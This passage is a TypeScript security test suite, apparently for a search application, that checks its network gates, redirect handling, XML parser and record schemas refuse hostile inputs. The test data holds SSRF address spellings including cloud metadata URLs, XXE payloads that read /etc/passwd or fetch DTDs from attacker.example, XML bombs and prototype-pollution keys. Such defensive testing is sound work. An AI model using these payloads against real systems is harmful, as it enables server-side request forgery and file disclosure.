// Every hostile input the main process is known to meet, in one table: each
// row goes through the real gate, parser or schema and must be refused with
// the text the user would see. Peers listen on loopback addresses only
// (127.0.0.1, 127.0.0.2 for the seam's public site, ::1); the ones that stand
// for private services must never receive a connection. The pools' connectors
// run on a stand-in network: a connection meant for one of the private ranges
// below would land on that range's stand-in peer, and one meant for any other
// address off loopback is refused, so no row can send a packet off the machine.
import type { ServerResponse } from 'node:http';
import { SOURCE_ADDRESS_PRIVATE } from '../../common/connector-failures';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { Agent, buildConnector, fetch, type Dispatcher } from 'undici';
import { MAX_REDIRECTS, RESPONSE_BODY_MAX_BYTES } from './net/limits';
import { fetchPublic, plainDispatcher, publicOnlyDispatcher, type PublicDispatcher } from './net/pinned-dispatcher';
import { ADDRESS_NOT_REACHABLE, systemResolver, type AddressResolver, type ResolvedAddress } from './net/public-address-policy';
import { readResponseText, RESPONSE_TOO_LARGE, type ReadableResponse } from './net/read-response-text';
import {
  fetchFollowingSafeRedirects,
  REDIRECT_LEAVES_HTTPS,
  REDIRECT_OTHER_ORIGIN,
  REDIRECT_UNSAFE,
  REDIRECT_WITHOUT_LOCATION,
  TOO_MANY_REDIRECTS,
} from './net/safe-redirects';
import { EXTERNAL_LINK_REFUSED, safeExternalUrl } from './net/safe-external-url';
import { startLoopbackServer, type LoopbackServer } from './net/testing/loopback-server';
import { createSelfSignedCertificate, type KeyPair } from './net/testing/self-signed-certificate';
import { ARTICLE_URL_INVALID, ARTICLE_URL_NOT_PUBLIC_HTTPS, validateArticleUrl } from './net/validate-article-url';
import { SEARCH_URL_INVALID, SEARCH_URL_NOT_HTTPS, validateSearchUrl } from '../sources/checks/validate-search-url';
import { parseOpenSearchDescription } from './opensearch/opensearch-description';
import { validateTemplate } from '../sources/checks/opensearch-template';
import { parseXmlSearchResponse } from './xml/feed';
import { disposeSourceXmlWorkers, maxXmlBytes, parseSourceXml } from './xml/source-xml';
import { fetchJson } from './dispatch/fetch-json';
import { PAGE_LINK_OTHER_ORIGIN, TEMPLATE_OTHER_ORIGIN, TEMPLATE_REDIRECT_OTHER_ORIGIN } from './dispatch/messages';
import type { DispatchNetwork } from './dispatch/network';
import type { DispatchSource } from './dispatch/source-input';
import { sourceRequest } from './dispatch/source-request';
import { source as sourceRecord } from './dispatch/testing/peers';
import { testSearchEngine } from './sample-analysis/test-search-engine';
import { channelDefinitions } from '../app/ipc';
import { encodeBridgeValue } from '../../platform/page/bridge-codec';
import { CALL_TOO_LARGE, oversizedCall } from '../../platform/browser/call-size';
import { normalizationMessages, normalizeEngineInput } from '../sources/normalize-input';
import { parseSearchEngineInput } from '../sources/parse-input';
import { parsePortableSearchEngine, serializePortableSearchEngine } from '../sources/portable-file';
import { browserSourceValue, httpInput, sourceKinds } from '../sources/testing/inputs';
import { testNetwork } from './net/testing/stand-in-network';
import { readXmlBody, xmlBombs } from './xml/testing/hostile-bodies';
import { searchImap } from './imap/search-imap';
import { readImapEmail } from './imap/read-imap';
import { IMAP_REPLY_TOO_LARGE } from './imap/messages';
import { startScriptedImapServer, type SearchScript } from './imap/testing/scripted-imap-server';
import { authorizeMcpServer } from './mcp/oauth/authorize';
import { MCP_TEXTS } from './mcp/messages';
import { OAUTH_TEXTS } from './mcp/oauth/messages';
import { followAsBrowser } from './mcp/testing/browser-step';
import { startOAuthPeer, type OAuthPeerOptions } from './mcp/testing/oauth-peer';

vi.mock('./lazy-packages', async (importOriginal) => {
  const actual = await importOriginal<typeof import('./lazy-packages')>();
  const { testNetwork: network } = await import('./net/testing/stand-in-network');
  const wrapped = network.wrap(actual.undici());
  return { ...actual, undici: () => wrapped };
});

interface AttackRow {
  kind: string;
  label: string;
  attempt: () => unknown;
  refusal: string | RegExp;
}

const timeout = () => AbortSignal.timeout(5000);
const publicV4: ResolvedAddress = { address: '93.184.216.34', family: 4 };
const loopback: ResolvedAddress = { address: '127.0.0.1', family: 4 };
const intranet: ResolvedAddress = { address: '10.0.0.7', family: 4 };

/**
 * The private ranges that have a stand-in peer: each one's literal sits at
 * one end of the range, and its name, resolved by the injected resolver,
 * answers an address at the other end.
 */
const privateRanges = [
  { label: '172.16/12', range: '172.16.0.0/12', literal: '172.31.255.254', name: 'campus.test', answer: { address: '172.16.0.1', family: 4 } },
  { label: '192.168/16', range: '192.168.0.0/16', literal: '192.168.0.1', name: 'home.test', answer: { address: '192.168.255.254', family: 4 } },
  { label: 'fc00::/7', range: 'fc00::/7', literal: 'fc00::1', name: 'ula.test', answer: { address: 'fdff:ffff:ffff:ffff:ffff:ffff:ffff:fffe', family: 6 } },
] as const satisfies ReadonlyArray<{ label: string; range: string; literal: string; name: string; answer: ResolvedAddress }>;

/** The names the injected resolvers answer with a private address. */
const privateNames: Record<string, ResolvedAddress[]> = {
  'intranet.test': [intranet],
  ...Object.fromEntries(privateRanges.map(({ name, answer }) => [name, [answer]])),
};

/** Answers in turn (the last one repeats): the gate's lookup first, the connection's next. */
function scriptedResolver(...answers: ResolvedAddress[][]): AddressResolver {
  let calls = 0;
  return async () => answers[Math.min((calls += 1), answers.length) - 1];
}

function resolverOf(table: Record<string, ResolvedAddress[]>): AddressResolver {
  return async (hostname) => table[hostname] ?? Promise.reject(new Error(`getaddrinfo ENOTFOUND ${hostname}`));
}

let certificate: KeyPair;
/** Stands for a service on the private network: HTTPS, trusted, and never to be reached. */
let privatePeer: LoopbackServer;
/** The same on the IPv6 loopback. */
let privatePeerV6: LoopbackServer;
/** The stand-ins of `privateRanges`, in their order: where the stand-in network sends a connection to the range. */
let rangePeers: LoopbackServer[] = [];
/**
 * A public site that redirects (the same handler as `redirector`), on 127.0.0.2:
 * the seam's allow-list names that address alone, so every other loopback
 * address stays private to the gate.
 */
let publicSite: LoopbackServer;
/** Answers /to?url=… with a redirect there, /chain/N with N redirects, /bare with a redirect without location. */
let redirector: LoopbackServer;
let trusting: Dispatcher;
const pools: PublicDispatcher[] = [];

function pool(options: Parameters<typeof publicOnlyDispatcher>[0] = {}): PublicDispatcher {
  const dispatcher = publicOnlyDispatcher({ ca: certificate.cert, ...options });
  pools.push(dispatcher);
  return dispatcher;
}

function redirecting(request: { path: string }, response: ServerResponse) {
  const url = new URL(request.path, 'https://peer');
  const chain = /^\/chain\/(\d+)$/.exec(url.pathname);
  if (chain) {
    const left = Number(chain[1]);
    if (left === 0) response.writeHead(200).end('arrived');
    else response.writeHead(302, { location: `/chain/${left - 1}` }).end();
  } else if (url.pathname === '/json') {
    response.writeHead(200, { 'content-type': 'application/json' }).end('{"results":[]}');
  } else if (url.pathname === '/deep') {
    response.writeHead(200, { 'content-type': 'application/json' }).end(`${'['.repeat(500_000)}${']'.repeat(500_000)}`);
  } else if (url.pathname === '/to') {
    response.writeHead(302, { location: url.searchParams.get('url') ?? '' }).end();
  } else {
    response.writeHead(302).end();
  }
}

beforeAll(async () => {
  certificate = createSelfSignedCertificate(['peer.test', 'rebind.test', ...Object.keys(privateNames), PUBLIC_HOST, OTHER_PUBLIC_HOST]);
  const privateAnswer = (_request: unknown, response: ServerResponse) => response.writeHead(200).end('private');
  privatePeer = await startLoopbackServer(privateAnswer, { tls: certificate });
  privatePeerV6 = await startLoopbackServer(privateAnswer, { tls: certificate, host: '::1' });
  const loopbackOf = (family: 4 | 6) => (family === 6 ? '::1' : '127.0.0.1');
  rangePeers = await Promise.all(privateRanges.map(({ answer }) => startLoopbackServer(privateAnswer, { tls: certificate, host: loopbackOf(answer.family) })));
  testNetwork.setRoutes(privateRanges.map(({ range, answer }) => ({ range, loopback: loopbackOf(answer.family) })));
  redirector = await startLoopbackServer(redirecting, { tls: certificate });
  publicSite = await startLoopbackServer(redirecting, { tls: certificate, host: PUBLIC_ADDRESS.address });
  trusting = plainDispatcher({ ca: certificate.cert });
  guardedPlain = guardedPlainPool();
});

afterAll(async () => {
  await Promise.all([trusting?.close(), guardedPlain?.close(), ...pools.map((dispatcher) => dispatcher.close())]);
  await Promise.all([privatePeer?.close(), privatePeerV6?.close(), ...rangePeers.map((peer) => peer.close()), redirector?.close(), publicSite?.close(), disposeSourceXmlWorkers()]);
});

// --- the seam for plain sources ------------------------------------------------

const PUBLIC_HOST = 'public.test';
const OTHER_PUBLIC_HOST = 'elsewhere.test';
const PUBLIC_ADDRESS: ResolvedAddress = { address: '127.0.0.2', family: 4 };

/** The gate's test seam: the two public names lead to the public site; every other name is asked of the system. */
const seamResolver: AddressResolver = async (hostname) =>
  hostname === PUBLIC_HOST || hostname === OTHER_PUBLIC_HOST
    ? [PUBLIC_ADDRESS]
    : Object.hasOwn(privateNames, hostname)
      ? privateNames[hostname]
      : systemResolver(hostname);

/** Hosts the plain pool was asked to connect to: it must only ever be the configured public site. */
const plainAttempts: string[] = [];
let guardedPlain: Dispatcher;

/**
 * The plain pool of a source configured on the public site. It reaches that
 * site alone and refuses, with a text of its own, any other host, so that a
 * hop wrongly sent through it fails the row instead of leaving the machine.
 */
function guardedPlainPool(): Dispatcher {
  const base = buildConnector({
    ca: certificate.cert,
    lookup: (_hostname, options, callback) =>
      options.all ? callback(null, [PUBLIC_ADDRESS]) : callback(null, PUBLIC_ADDRESS.address, PUBLIC_ADDRESS.family),
  });
  return new Agent({
    connect: (target, callback) => {
      plainAttempts.push(target.hostname);
      if (target.hostname !== PUBLIC_HOST) return callback(new Error(`plain pool asked for ${target.hostname}`), null);
      return base(target, callback);
    },
  });
}

function seamNetwork(): DispatchNetwork {
  const policy = { resolve: seamResolver, allowedAddresses: [PUBLIC_ADDRESS.address] };
  return { addressPolicy: policy, publicDispatcher: pool(policy), plainDispatcher: guardedPlain };
}

const onPublicSite = (path: string, host = PUBLIC_HOST) => `https://${host}:${publicSite.port}${path}`;
const viaPublicSite = (target: string, host = PUBLIC_HOST) => onPublicSite(`/to?url=${encodeURIComponent(target)}`, host);

function plainSource(searchUrl: string, overrides: Partial<DispatchSource> = {}): DispatchSource {
  return sourceRecord({ searchUrl, ...overrides });
}

/** One search of a source through the real dispatcher, with the seam. */
const searchOnce = (input: DispatchSource, pageLink?: string) =>
  fetchJson({ ...sourceRequest(input, {}, 'secret query', { signal: timeout() }), pageLink }, { network: seamNetwork() });

/** The gate's text and nothing else: no address, port or page of what lies behind. */
const exactly = (text: string) => new RegExp(`^${text.replace(/[.*+?^${}()|[\]\\]/g, '\\$&')}$`);

const privateAt = (host: string) => `https://${host}:${privatePeer.port}/`;
const redirectTo = (target: string) => new URL(`${redirector.origin}/to?url=${encodeURIComponent(target)}`);
const follow = (url: URL, options: Parameters<typeof fetchFollowingSafeRedirects>[2] = {}) =>
  fetchFollowingSafeRedirects(url, { signal: timeout() }, { dispatcher: trusting, ...options });

// --- addresses ---------------------------------------------------------------

const privateSpellings = [
  'https://127.0.0.1/',
  'https://2130706433/',
  'https://0x7f.1/',
  'https://0177.0.0.1/',
  'https://127.1/',
  'https://0/',
  'https://012.1.2.3/',
  'https://169.254.169.254/latest/meta-data/',
  'https://0xa9.0xfe.0xa9.0xfe/',
  'https://100.64.0.1/',
  'https://[::1]/',
  'https://[0:0:0:0:0:0:0:1]/',
  'https://[::ffff:127.0.0.1]/',
  'https://[64:ff9b::a00:1]/',
  'https://[2002:7f00:1::1]/',
  'https://[fe80::1]/',
  'https://[fd00::1]/',
];

const addressRows: AttackRow[] = [
  ...privateSpellings.map((address) => ({
    kind: 'address',
    label: `the private spelling ${address}`,
    attempt: () => validateArticleUrl(address),
    refusal: ADDRESS_NOT_REACHABLE,
  })),
  ...[
    ['a local name', 'https://localhost/', ARTICLE_URL_NOT_PUBLIC_HTTPS],
    ['a local name with a final dot', 'https://LOCALHOST./', ARTICLE_URL_NOT_PUBLIC_HTTPS],
    ['a multicast DNS name', 'https://printer.local/', ARTICLE_URL_NOT_PUBLIC_HTTPS],
    ['plain HTTP', 'http://news.example/', ARTICLE_URL_NOT_PUBLIC_HTTPS],
    ['user information', 'https://user:pw@news.example/', ARTICLE_URL_NOT_PUBLIC_HTTPS],
    ['a text that is no address', 'not a url', ARTICLE_URL_INVALID],
  ].map(([label, address, refusal]) => ({
    kind: 'address',
    label: `${label} for reading (${address})`,
    attempt: () => validateArticleUrl(address),
    refusal,
  })),
  ...(
    [
      ['a private answer', [intranet]],
      ['public and private answers mixed', [publicV4, intranet]],
      ['a mapped IPv6 loopback answer', [{ address: '::ffff:7f00:1', family: 6 }]],
      ['no answer at all', []],
    ] as Array<[string, ResolvedAddress[]]>
  ).map(([label, answers]) => ({
    kind: 'address',
    label: `a name with ${label}`,
    attempt: () => validateArticleUrl('https://site.example/', { resolve: resolverOf({ 'site.example': answers }) }),
    refusal: ADDRESS_NOT_REACHABLE,
  })),
  ...(
    [
      ['loopback', loopback],
      ['the private network', intranet],
    ] as Array<[string, ResolvedAddress]>
  ).map(([label, second]) => ({
    kind: 'address',
    label: `DNS rebinding: public at the gate, ${label} at the connection`,
    attempt: async () => {
      const resolve = scriptedResolver([publicV4], [second]);
      const url = privateAt('rebind.test');
      // The gate must let the first answer through, or the row would prove nothing.
      await validateArticleUrl(url, { resolve }).catch(() => {
        throw new Error('the gate refused the public answer');
      });
      return fetchPublic(url, { signal: timeout(), dispatcher: pool({ resolve }) });
    },
    refusal: ADDRESS_NOT_REACHABLE,
  })),
  ...['127.0.0.1', 'localhost', '0177.0.0.1', '2130706433', '[::ffff:127.0.0.1]', '[::1]'].map((host) => ({
    kind: 'address',
    label: `a public-only request to the private peer at ${host}`,
    attempt: () => fetchPublic(privateAt(host), { signal: timeout(), dispatcher: pool() }),
    refusal: ADDRESS_NOT_REACHABLE,
  })),
  ...['javascript:alert(1)', 'file:///etc/passwd', 'data:text/html,<script>1</script>', 'http://example.com/', 'https://user@example.com/'].map(
    (link) => ({ kind: 'address', label: `the external link ${link}`, attempt: () => safeExternalUrl(link), refusal: EXTERNAL_LINK_REFUSED }),
  ),
  ...[
    ['http://example.com/', SEARCH_URL_NOT_HTTPS],
    ['http://127.0.0.2/', SEARCH_URL_NOT_HTTPS],
    ['http://localhost./', SEARCH_URL_NOT_HTTPS],
    ['https://user:pw@example.com/', SEARCH_URL_NOT_HTTPS],
    ['ftp://example.com/', SEARCH_URL_NOT_HTTPS],
    ['relative/path', SEARCH_URL_INVALID],
  ].map(([address, refusal]) => ({
    kind: 'address',
    label: `the search address ${address}`,
    attempt: () => validateSearchUrl(address),
    refusal,
  })),
];

// --- redirects ---------------------------------------------------------------

// Addresses are read when a row runs: the peers' ports exist only once the suite started them.
/** Each private range with a stand-in, as a literal and as a name, on the port of the range's stand-in peer. */
const rangeTargets: Array<[string, () => string]> = privateRanges.flatMap(({ label, literal, name }, at): Array<[string, () => string]> => [
  [label, () => `https://${literal.includes(':') ? `[${literal}]` : literal}:${rangePeers[at].port}/`],
  [`a name on ${label}`, () => `https://${name}:${rangePeers[at].port}/`],
]);

const redirectRows: AttackRow[] = [
  ...[
    ['plain HTTP on a remote host', 'http://example.com/', REDIRECT_UNSAFE],
    ['user information', 'https://user:pw@example.com/', REDIRECT_UNSAFE],
    ['a file address', 'file:///etc/passwd', REDIRECT_UNSAFE],
    ['a script address', 'javascript:alert(1)', REDIRECT_UNSAFE],
    ['an unparsable address', 'https://[::', REDIRECT_UNSAFE],
  ].map(([label, target, refusal]) => ({
    kind: 'redirect',
    label: `a redirect to ${label}`,
    attempt: () => follow(redirectTo(target)),
    refusal,
  })),
  {
    kind: 'redirect',
    label: 'a redirect from HTTPS to a local HTTP service',
    attempt: () => follow(redirectTo(`http://127.0.0.1:${privatePeer.port}/`)),
    refusal: REDIRECT_LEAVES_HTTPS,
  },
  {
    kind: 'redirect',
    label: `${MAX_REDIRECTS + 1} redirects in a row`,
    attempt: () => follow(new URL(`${redirector.origin}/chain/${MAX_REDIRECTS + 1}`)),
    refusal: TOO_MANY_REDIRECTS,
  },
  {
    kind: 'redirect',
    label: 'a redirect without a location',
    attempt: () => follow(new URL(`${redirector.origin}/bare`)),
    refusal: REDIRECT_WITHOUT_LOCATION,
  },
  {
    kind: 'redirect',
    label: 'a token service redirecting to another origin',
    attempt: () => follow(redirectTo(privateAt('127.0.0.1')), { sameOriginOnly: true }),
    refusal: REDIRECT_OTHER_ORIGIN,
  },
  ...(
    [
      ['a name on the private network', () => 'https://intranet.test/', 1],
      ['the IPv6 loopback', () => 'https://[::1]/', 1],
      ['the cloud metadata address', () => 'https://169.254.169.254/latest/meta-data/', 1],
      ...rangeTargets.flatMap(([label, target]): Array<[string, () => string, number]> => [
        [label, target, 1],
        [`${label} at the second hop`, target, 2],
      ]),
    ] as Array<[string, () => string, number]>
  ).map(([label, target, hop]) => ({
    kind: 'redirect',
    label: `a public-only redirect to ${label}`,
    attempt: async () => {
      const resolve = resolverOf({ 'peer.test': [loopback], ...privateNames });
      // Each hop before the last one redirects to the same allowed site.
      let start = `https://peer.test:${redirector.port}/to?url=${encodeURIComponent(target())}`;
      for (let extra = 1; extra < hop; extra += 1) start = `https://peer.test:${redirector.port}/to?url=${encodeURIComponent(start)}`;
      const before = redirector.requests.length;
      try {
        return await follow(new URL(start), { publicOnly: pool({ resolve, allowedAddresses: ['127.0.0.1'] }) });
      } finally {
        // The refusal must come at the private hop, after every allowed request.
        if (redirector.requests.length !== before + hop) throw new Error('the allowed requests never arrived');
      }
    },
    refusal: ADDRESS_NOT_REACHABLE,
  })),
];

// --- plain sources -------------------------------------------------------------

// Addresses are read when a row runs: the peers' ports exist only once the suite started them.
const privateTargets: Array<[string, () => string]> = [
  ['127.0.0.1', () => `https://127.0.0.1:${privatePeer.port}/`],
  ['::1', () => `https://[::1]:${privatePeerV6.port}/`],
  ['localhost', () => `https://localhost:${privatePeer.port}/`],
  ['10.x', () => 'https://10.0.0.7/'],
  ['a name on 10.x', () => 'https://intranet.test/'],
  ['169.254.169.254', () => 'https://169.254.169.254/latest/meta-data/'],
  ...rangeTargets,
];

const plainSourceRows: AttackRow[] = [
  ...privateTargets.map(([label, target]) => ({
    kind: 'plain source',
    label: `a public site redirecting the search to ${label}`,
    attempt: () => searchOnce(plainSource(viaPublicSite(target()))),
    refusal: exactly(SOURCE_ADDRESS_PRIVATE),
  })),
  ...privateTargets.map(([label, target]) => ({
    kind: 'plain source',
    label: `a chain over two public sites ending on ${label}`,
    attempt: () => searchOnce(plainSource(viaPublicSite(viaPublicSite(target(), OTHER_PUBLIC_HOST)))),
    refusal: exactly(SOURCE_ADDRESS_PRIVATE),
  })),
  ...privateTargets.map(([label, target]) => ({
    kind: 'plain source',
    label: `a next-page link of the public site pointing at ${label}`,
    attempt: () => searchOnce(plainSource(onPublicSite('/json'), { paginationMode: 'links' }), target()),
    refusal: PAGE_LINK_OTHER_ORIGIN,
  })),
  ...privateTargets.map(([label, target]) => ({
    kind: 'plain source',
    label: `a same-site next-page link that redirects to ${label}`,
    attempt: () => searchOnce(plainSource(onPublicSite('/json'), { paginationMode: 'links' }), `/to?url=${encodeURIComponent(target())}`),
    refusal: exactly(SOURCE_ADDRESS_PRIVATE),
  })),
  {
    kind: 'plain source',
    label: 'a source test on a reply nested 500,000 levels deep',
    attempt: () => testSearchEngine(plainSource(`${redirector.origin}/deep`), {}, '', false, { dispatch: { network: { plainDispatcher: trusting } } }),
    refusal: /^Le test a reçu une réponse qui n’est pas un JSON valide \(HTTP 200, application\/json, https:\/\/127\.0\.0\.1:\d+\)\. Vérifie/,
  },
  {
    kind: 'OpenSearch',
    label: 'a template on another host than the search address',
    attempt: () =>
      searchOnce(
        plainSource(onPublicSite('/os'), {
          protocol: 'opensearch-description',
          searchResponseFormat: 'xml',
          searchTemplate: `https://${OTHER_PUBLIC_HOST}:${publicSite.port}/os?q={searchTerms}`,
        }),
      ),
    refusal: exactly(TEMPLATE_OTHER_ORIGIN),
  },
  {
    kind: 'OpenSearch',
    label: 'a template that redirects to the private peer',
    attempt: () =>
      searchOnce(
        plainSource(onPublicSite('/os'), {
          protocol: 'opensearch-description',
          searchResponseFormat: 'xml',
          searchTemplate: `${onPublicSite('/to')}?q={searchTerms}&url=${encodeURIComponent(`https://127.0.0.1:${privatePeer.port}/`)}`,
        }),
      ),
    refusal: exactly(TEMPLATE_REDIRECT_OTHER_ORIGIN),
  },
];

// --- XML ---------------------------------------------------------------------

const declaration = 'XML trop volumineux ou contenant une déclaration externe.';
const complex = 'Structure XML trop complexe.';
const forbidden = 'Champ XML interdit.';
const noTemplate = 'Aucun modèle OpenSearch HTTPS compatible (RSS ou Atom avec GET) n’est disponible.';
const osd = (body: string) => `<OpenSearchDescription xmlns="http://a9.com/-/spec/opensearch/1.1/"><ShortName>S</ShortName>${body}</OpenSearchDescription>`;
const rssItem = (inner: string) => `<rss><channel><item><title>A</title><link>https://e.org/</link>${inner}</item></channel></rss>`;

const xmlRows: AttackRow[] = [
  ...[
    ['billion laughs', '<?xml version="1.0"?><!DOCTYPE lolz [<!ENTITY lol "lol"><!ENTITY lol2 "&lol;&lol;&lol;&lol;">]><lolz>&lol2;</lolz>'],
    ['an external entity', '<!DOCTYPE foo [<!ENTITY xxe SYSTEM "file:///etc/passwd">]><foo>&xxe;</foo>'],
    ['an external DTD', '<!DOCTYPE rss SYSTEM "https://attacker.example/evil.dtd"><rss/>'],
    ['a parameter entity', '<!DOCTYPE x [<!ENTITY % p SYSTEM "https://attacker.example/p.dtd"> %p;]><x/>'],
    ['a lower-case document type', '<!doctype html><html/>'],
    ['a spaced entity declaration', '<a><!  ENTITY x "y"></a>'],
    ['a document type inside a comment', '<a><!-- <!DOCTYPE a> --></a>'],
    ['a document type inside CDATA', '<a><![CDATA[<!DOCTYPE a>]]></a>'],
    ['more than 8 MiB of UTF-8', `<a>${'x'.repeat(maxXmlBytes - 6)}</a>`],
  ].map(([label, text]) => ({ kind: 'XML', label, attempt: () => parseSourceXml(text), refusal: declaration })),
  { kind: 'XML', label: 'nesting 41 levels deep', attempt: () => parseSourceXml('<a>'.repeat(41) + '</a>'.repeat(41)), refusal: complex },
  { kind: 'XML', label: 'more than 300,000 values', attempt: () => parseSourceXml(`<r>${'<i/>'.repeat(300_001)}</r>`), refusal: complex },
  ...[
    ['an element named __proto__', '<a><__proto__><polluted>1</polluted></__proto__></a>'],
    ['an element named constructor', '<a><constructor>1</constructor></a>'],
    ['an element named prototype', '<a><prototype/></a>'],
    ['a prefixed __proto__ element', '<a xmlns:x="urn:x"><x:__proto__>1</x:__proto__></a>'],
    ['an attribute named __proto__', '<a __proto__="1">t</a>'],
    ['an attribute named constructor', '<a><b constructor="1"/></a>'],
    ['a prefixed prototype attribute', '<a xmlns:x="urn:x" x:prototype="1"/>'],
  ].map(([label, text]) => ({ kind: 'prototype key', label, attempt: () => parseSourceXml(text), refusal: forbidden })),
  {
    kind: 'prototype key',
    label: 'a __proto__ element in a feed item',
    attempt: () => parseXmlSearchResponse(rssItem('<__proto__><isAdmin>true</isAdmin></__proto__>'), 'https://e.org/'),
    refusal: forbidden,
  },
  {
    kind: 'prototype key',
    label: 'a constructor attribute in an OpenSearch description',
    attempt: () => parseOpenSearchDescription(osd('<Url constructor="x" type="application/rss+xml" template="https://e.org/?q={searchTerms}"/>'), 'https://e.org/osd.xml'),
    refusal: forbidden,
  },
  { kind: 'XML', label: 'an ill-formed reply', attempt: () => parseXmlSearchResponse('<rss><channel></rss>', 'https://e.org/'), refusal: 'Réponse XML invalide.' },
  {
    kind: 'XML',
    label: 'a document type in an OpenSearch description',
    attempt: () => parseOpenSearchDescription(`<!DOCTYPE x [<!ENTITY e SYSTEM "file:///etc/passwd">]>${osd('&e;')}`, 'https://e.org/osd.xml'),
    refusal: declaration,
  },
  {
    kind: 'XML',
    label: 'an OpenSearch description fetched over HTTP',
    attempt: () => parseOpenSearchDescription(osd(''), 'http://e.org/osd.xml'),
    refusal: 'La description OpenSearch doit utiliser des URL HTTPS sans identifiants.',
  },
  ...[
    ['plain HTTP', 'http://e.org/?q={searchTerms}'],
    ['user information', 'https://u:p@e.org/?q={searchTerms}'],
    ['a relative address', '/rss?q={searchTerms}'],
  ].map(([label, template]) => ({
    kind: 'XML',
    label: `an OpenSearch description whose only template uses ${label}`,
    attempt: () => parseOpenSearchDescription(osd(`<Url type="application/rss+xml" template="${template}"/>`), 'https://e.org/osd.xml'),
    refusal: noTemplate,
  })),
];

// --- source records ----------------------------------------------------------

const checked = (input: Record<string, unknown>) => normalizeEngineInput(parseSearchEngineInput(input));
const notHttps = SEARCH_URL_NOT_HTTPS;
const notHttpsTemplate = 'La description OpenSearch doit utiliser des URL HTTPS sans identifiants.';
const portableFile = serializePortableSearchEngine(checked(httpInput()));
const incompatible = 'Ce fichier n’est pas un export de ressource Brimholt compatible.';

const schemaRows: AttackRow[] = [
  ...(
    [
      ['a search address over plain HTTP', httpInput({ searchUrl: 'http://search.example.org/' }), notHttps],
      ['a search address with user information', httpInput({ searchUrl: 'https://me:pw@search.example.org/' }), notHttps],
      ['a script search address', httpInput({ searchUrl: 'javascript:alert(1)' }), notHttps],
      ['a file search address', httpInput({ searchUrl: 'file:///etc/passwd' }), notHttps],
      ['a token service on the metadata address', httpInput({ authMode: 'url', authUrl: 'http://169.254.169.254/latest/' }), notHttps],
      ['an MCP endpoint over plain HTTP', { ...sourceKinds.MCP(), mcpConfig: { endpoint: 'http://mcp.example.org/mcp' } }, normalizationMessages.mcpEndpoint],
      [
        'an S3 endpoint over plain HTTP',
        { ...sourceKinds.S3(), s3Config: { endpoint: 'http://s3.example.org', region: 'eu', bucket: 'archives', prefix: '', forcePathStyle: true } },
        normalizationMessages.s3Endpoint,
      ],
      ['a JMAP session over plain HTTP', { ...sourceKinds.JMAP(), jmapConfig: { sessionUrl: 'http://jmap.example.org/session' } }, notHttps],
      ['an OpenSearch template over plain HTTP', { ...sourceKinds.OpenSearch(), searchTemplate: 'http://search.example.org/feed?q={searchTerms}' }, notHttpsTemplate],
      ['an OpenSearch template with user information', { ...sourceKinds.OpenSearch(), searchTemplate: 'https://u:p@search.example.org/feed?q={searchTerms}' }, notHttpsTemplate],
      ['an IMAP address with user information', { ...sourceKinds.IMAP(), searchUrl: 'imap://me@mail.example.org:993' }, normalizationMessages.imapConfig],
      ['a browser page over plain HTTP', httpInput({ browserSource: browserSourceValue({ pageUrl: 'http://www.example.org/' }) }), 'Une source découverte doit utiliser HTTPS.'],
      [
        'a browser request with user information',
        httpInput({ browserSource: browserSourceValue({ request: { ...(browserSourceValue().request as object), url: 'https://u:p@api.example.org/find?q=x' } }) }),
        'Une source découverte doit utiliser HTTPS.',
      ],
      ['a token of 10,001 characters', httpInput({ authMode: 'manual', jwt: 't'.repeat(10_001) }), /<=10000/],
      ['an auth mode smuggled under __proto__', JSON.parse(`{"name":"S","searchUrl":"https://e.org/","mapping":{},"__proto__":{"authMode":"none"}}`), /"authMode"/],
    ] as Array<[string, Record<string, unknown>, string | RegExp]>
  ).map(([label, input, refusal]) => ({ kind: 'source record', label, attempt: () => checked(input), refusal })),
  {
    kind: 'source record',
    label: 'an OpenSearch template of 4,001 characters',
    attempt: () => validateTemplate(`https://e.org/?q={searchTerms}&p=${'x'.repeat(4001)}`.slice(0, 4001), 'https://e.org/'),
    refusal: 'Modèle OpenSearch vide ou trop long.',
  },
  ...(
    [
      ['a portable file of version 4', JSON.stringify({ ...JSON.parse(portableFile), version: 4 }), incompatible],
      ['a portable file whose engine comes under __proto__', `{"format":"pelmora-engine","version":1,"__proto__":{"engine":${JSON.stringify(JSON.parse(portableFile).engine)}}}`, incompatible],
      [
        'a portable file with a browser page over plain HTTP',
        JSON.stringify({ ...JSON.parse(portableFile), version: 2, engine: { ...JSON.parse(portableFile).engine, browserSource: browserSourceValue({ pageUrl: 'http://e.org/' }) } }),
        'Une source découverte doit utiliser HTTPS.',
      ],
      ['a portable file of 1,000,001 bytes', portableFile.replace(/}$/, `${' '.repeat(1_000_001 - portableFile.length)}}`), 'Le fichier de la ressource dépasse la taille maximale de 1 Mo.'],
    ] as Array<[string, string, string]>
  ).map(([label, text, refusal]) => ({ kind: 'file', label, attempt: () => parsePortableSearchEngine(text), refusal })),
];

// --- bodies ------------------------------------------------------------------

function streamedBody(total: number): ReadableResponse {
  let left = total;
  return new Response(
    new ReadableStream<Uint8Array>({
      pull(controller) {
        if (left <= 0) return controller.close();
        const size = Math.min(1_000_000, left);
        left -= size;
        controller.enqueue(new Uint8Array(size).fill(97));
      },
    }),
  );
}

const bodyRows: AttackRow[] = [
  {
    kind: 'body',
    label: 'a reply that declares one byte over the cap',
    attempt: () => readResponseText({ headers: new Headers({ 'content-length': String(RESPONSE_BODY_MAX_BYTES + 1) }), body: null }),
    refusal: RESPONSE_TOO_LARGE,
  },
  {
    kind: 'body',
    label: 'a reply that streams one byte over the cap without declaring it',
    attempt: () => readResponseText(streamedBody(RESPONSE_BODY_MAX_BYTES + 1)),
    refusal: RESPONSE_TOO_LARGE,
  },
];

// --- hostile bodies and calls that must not hold the main process ------------

const limitOfChannel = new Map<string, number>(channelDefinitions.flatMap((definition) => (definition.limits?.maxCallChars ? [[definition.channel, definition.limits.maxCallChars]] : [])));
/** A page call as the page's transport writes it, refused the way the bridge refuses it. */
function pageCall(channel: string, args: unknown[]): void {
  const payload = JSON.stringify({ k: 'invoke', id: 1, channel, args: encodeBridgeValue(args) });
  if (oversizedCall(payload, (name) => limitOfChannel.get(name))) throw new Error(CALL_TOO_LARGE);
}
const portableWith = (searchUrl: string) => JSON.stringify({ ...JSON.parse(portableFile), engine: { ...JSON.parse(portableFile).engine, searchUrl } });

const stallRows: AttackRow[] = [
  ...xmlBombs.map((body) => ({ kind: 'XML', label: body.label, attempt: () => readXmlBody(body, body.text()), refusal: complex })),
